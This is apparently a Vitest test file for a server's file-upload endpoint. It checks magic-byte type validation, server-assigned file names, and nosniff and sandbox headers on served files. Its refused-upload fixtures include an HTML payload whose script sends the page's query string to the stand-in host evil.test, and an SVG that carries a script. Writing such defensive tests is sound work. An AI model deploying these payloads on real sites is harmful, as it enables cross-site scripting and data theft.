// @vitest-environment node
// Uploads: only pictures and videos whose bytes are what they claim, stored
// under a name of the server's, served from the picture store with safe headers.
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { config } from '../src/config/settings'
import { createInProcessSandbox } from './inprocess'
import { startSandbox, type RunningSandbox } from './server'
import { sendRaw, type RawAnswer, type RawRequest } from './rawHttp'
import { UPLOAD_MAX_BYTES } from './uploads'

const bytes = (...parts: (string | number[])[]) =>
  Buffer.concat(parts.map((p) => (typeof p === 'string' ? Buffer.from(p, 'latin1') : Buffer.from(p))))

const PNG = bytes([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a], [0, 0, 0, 13], 'IHDR', [0, 0, 0, 1, 0, 0, 0, 1, 8, 6, 0, 0, 0])
const JPEG = bytes([0xff, 0xd8, 0xff, 0xe0, 0, 16], 'JFIF', [0])
const GIF = bytes('GIF89a', [1, 0, 1, 0, 0, 0, 0])
const WEBP = bytes('RIFF', [26, 0, 0, 0], 'WEBPVP8 ', [0, 0, 0, 0])
const MP4 = bytes([0, 0, 0, 24], 'ftypisom', [0, 0, 2, 0], 'isomiso2')
const HTML = bytes('<!doctype html><script>fetch("//evil.test/?t="+location.search)</script>')
const SVG = bytes('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>')

let sb: RunningSandbox

const send = (o: RawRequest) => sendRaw(sb.port, o)

/** A multipart upload as the app sends it: one file in "file", no other field, no signature. */
function upload(data: Buffer, type: string, filename = 'upload.png', path = '/upload/upload') {
  const boundary = '----mirvane' + Math.random().toString(36).slice(2)
  const body = Buffer.concat([
    Buffer.from(`--${boundary}\r\nContent-Disposition: form-data; name="file"; filename="${filename}"\r\nContent-Type: ${type}\r\n\r\n`),
    data,
    Buffer.from(`\r\n--${boundary}--\r\n`),
  ])
  return send({ host: new URL(sb.sites.api).host, path, method: 'POST', headers: { 'content-type': `multipart/form-data; boundary=${boundary}` }, body })
}

const reply = (a: RawAnswer) => JSON.parse(a.body.toString('utf8')) as { ret: number; msg: string; data?: { file: string } }
const fetchBack = (address: string) => {
  const u = new URL(address)
  return send({ host: u.host, path: u.pathname })
}

beforeAll(async () => {
  sb = await startSandbox({ port: 0, log: () => {} })
})
afterAll(async () => {
  await sb?.close()
})

describe('accepted uploads', () => {
  it.each([
    ['PNG', PNG, 'image/png', 'upload.png'],
    ['JPEG', JPEG, 'image/jpeg', 'upload.jpg'],
    ['GIF', GIF, 'image/gif', 'upload.jpg'],
    ['WebP', WEBP, 'image/webp', 'x.webp'],
    ['MP4', MP4, 'video/mp4', 'clip.mp4'],
  ])('a %s is stored under a name of the server\'s and served from the picture store with its checked type', async (_, data, type, filename) => {
    const res = await upload(data, type, filename, '/upload/uploadComment')
    expect(res.status).toBe(200)
    const r = reply(res)
    expect(r).toMatchObject({ ret: 1, data: { file: expect.stringMatching(new RegExp('^' + sb.sites.pictures + '/uploads/[0-9a-f]{32}\\.\\w+$')) } })
    expect(r.data!.file.split('/').pop()).not.toContain(filename.replace(/\..*/, ''))
    const back = await fetchBack(r.data!.file)
    expect(back.status).toBe(200)
    expect(back.headers['content-type']).toBe(type)
    expect(back.headers['x-content-type-options']).toBe('nosniff')
    expect(back.headers['content-security-policy']).toBe('sandbox')
    expect(back.body.equals(data)).toBe(true)
  })

  it('a generic type takes its claim from the file name', async () => {
    const r = reply(await upload(GIF, 'application/octet-stream', 'anim.gif'))
    expect(r.ret).toBe(1)
    expect((await fetchBack(r.data!.file)).headers['content-type']).toBe('image/gif')
  })

  it('the API host does not serve uploads, and the picture store serves nothing else', async () => {
    const r = reply(await upload(PNG, 'image/png'))
    const name = new URL(r.data!.file).pathname
    expect((await send({ host: new URL(sb.sites.api).host, path: name })).headers['content-type']).not.toBe('image/png')
    expect((await send({ host: new URL(sb.sites.pictures).host, path: '/uploads/nothing.png' })).status).toBe(404)
    expect((await send({ host: new URL(sb.sites.pictures).host, path: '/' })).status).toBe(404)
    expect((await send({ host: new URL(sb.sites.pictures).host, path: '/_bridge/bridge.js' })).status).toBe(404)
  })

  it('the picture store is no CORS origin of the fixture server', () => {
    expect(sb.sandbox.settings.origins).not.toContain(new URL(sb.sites.pictures).origin)
    expect(new URL(sb.sites.pictures).hostname.endsWith(config.ownDomain)).toBe(false)
  })
})

describe('refused uploads', () => {
  it.each([
    ['an HTML page claiming to be a PNG', HTML, 'image/png', 'a.png'],
    ['an HTML page as itself', HTML, 'text/html', 'a.html'],
    ['an SVG picture', SVG, 'image/svg+xml', 'a.svg'],
    ['PNG bytes claiming to be a JPEG', PNG, 'image/jpeg', 'a.jpg'],
    ['a generic type without a known name', PNG, 'application/octet-stream', 'a.bin'],
    ['an empty file', Buffer.alloc(0), 'image/png', 'a.png'],
  ])('%s gets ret 0 and a msg, and nothing is stored', async (_, data, type, filename) => {
    const res = await upload(data, type, filename)
    expect(res.status).toBe(200)
    expect(reply(res)).toEqual({ ret: 0, msg: expect.stringMatching(/\S/) })
    expect(sb.sandbox.requests.at(-1)?.files?.[0]?.stored).toBeUndefined()
  })

  it('a file over the size limit gets ret 0 and a msg, not HTTP 500', async () => {
    const big = Buffer.concat([PNG, Buffer.alloc(UPLOAD_MAX_BYTES)])
    const res = await upload(big, 'image/png')
    expect(res.status).toBe(200)
    expect(reply(res)).toEqual({ ret: 0, msg: '文件过大' })
  })

  it('in-process, the same rules hold', async () => {
    const { handler } = createInProcessSandbox()
    const up = (data: Uint8Array, type: string) =>
      handler({ url: config.apiBase + 'upload/upload', method: 'POST', headers: {}, file: { field: 'file', name: 'a.png', type, bytes: data } })
    expect((await up(PNG, 'image/png')).data).toMatchObject({ ret: 1, data: { file: expect.stringContaining(config.pictureSite + '/uploads/') } })
    expect((await up(HTML, 'image/png')).data).toMatchObject({ ret: 0 })
    expect((await up(new Uint8Array(UPLOAD_MAX_BYTES + 1), 'image/png')).data).toEqual({ ret: 0, msg: '文件过大' })
  })
})
